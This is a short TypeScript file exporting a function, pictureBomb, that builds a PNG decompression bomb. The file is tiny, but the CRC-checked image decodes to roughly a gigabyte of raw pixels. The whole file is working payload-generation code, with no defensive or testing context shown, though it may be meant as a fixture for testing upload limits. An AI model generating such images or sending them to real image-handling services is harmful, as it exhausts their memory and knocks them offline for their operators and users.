import { createDeflate } from 'node:zlib';

/** A PNG of `size`×`size` red pixels: under a megabyte of file, a gigabyte once decoded. */
export async function pictureBomb(size: number): Promise<Buffer> {
  const crc = (bytes: Buffer) => {
    let c = ~0;
    for (const b of bytes) {
      c ^= b;
      for (let k = 0; k < 8; k++) c = (c >>> 1) ^ (0xedb88320 & -(c & 1));
    }
    return ~c >>> 0;
  };
  const chunk = (kind: string, body: Buffer) => {
    const head = Buffer.alloc(8);
    head.writeUInt32BE(body.length);
    head.write(kind, 4, 'latin1');
    const tail = Buffer.alloc(4);
    tail.writeUInt32BE(crc(Buffer.concat([head.subarray(4), body])));
    return Buffer.concat([head, body, tail]);
  };
  const ihdr = Buffer.alloc(13);
  ihdr.writeUInt32BE(size, 0);
  ihdr.writeUInt32BE(size, 4);
  ihdr.set([8, 2, 0, 0, 0], 8);
  const row = Buffer.alloc(1 + size * 3);
  for (let x = 0; x < size; x++) row.set([220, 30, 30], 1 + x * 3);
  const deflate = createDeflate({ level: 9 });
  const parts: Buffer[] = [];
  deflate.on('data', (b: Buffer) => parts.push(b));
  const ended = new Promise((done) => deflate.on('end', done));
  for (let y = 0; y < size; y++)
    if (!deflate.write(row)) await new Promise((r) => deflate.once('drain', r));
  deflate.end();
  await ended;
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', ihdr),
    chunk('IDAT', Buffer.concat(parts)),
    chunk('IEND', Buffer.alloc(0)),
  ]);
}
